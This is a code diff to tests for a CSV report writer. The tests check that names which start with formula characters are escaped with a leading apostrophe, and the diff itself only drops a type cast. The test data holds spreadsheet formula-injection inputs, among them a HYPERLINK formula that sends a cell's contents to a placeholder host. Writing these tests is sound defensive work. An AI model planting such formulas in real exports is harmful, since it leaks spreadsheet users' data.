@@ -80,7 +80,7 @@ describe('reportCsvText in a spreadsheet', () => {
     // The writer quotes a field holding a carriage return, as it does any line break.
     ['a carriage return', '\r=1+1', `"'\r=1+1"`],
   ])('a name that starts with %s gets a leading apostrophe', (_char, name, field) => {
-    expect(reportCsvText('visum', visum('M01111', name) as ReportPayload)).toBe(`M01111,${field},7,0,3,0,1,0`);
+    expect(reportCsvText('visum', visum('M01111', name))).toBe(`M01111,${field},7,0,3,0,1,0`);
   });
 
   it.each([
@@ -88,12 +88,12 @@ describe('reportCsvText in a spreadsheet', () => {
     ['signs inside a name', 'Dewi = Sari + 2', 'Dewi = Sari + 2'],
     ['a name with a leading space', ' =1', '" =1"'],
   ])('%s is unchanged', (_case, name, field) => {
-    expect(reportCsvText('visum', visum('M01111', name) as ReportPayload)).toBe(`M01111,${field},7,0,3,0,1,0`);
+    expect(reportCsvText('visum', visum('M01111', name))).toBe(`M01111,${field},7,0,3,0,1,0`);
   });
 
   it('a link formula stays one quoted text field, apostrophe first', () => {
     const name = '=HYPERLINK("http://example.test/?"&A1,"Klik")';
-    expect(reportCsvText('visum', visum('M01111', name) as ReportPayload)).toBe(
+    expect(reportCsvText('visum', visum('M01111', name))).toBe(
       `M01111,"'=HYPERLINK(""http://example.test/?""&A1,""Klik"")",7,0,3,0,1,0`,
     );
   });
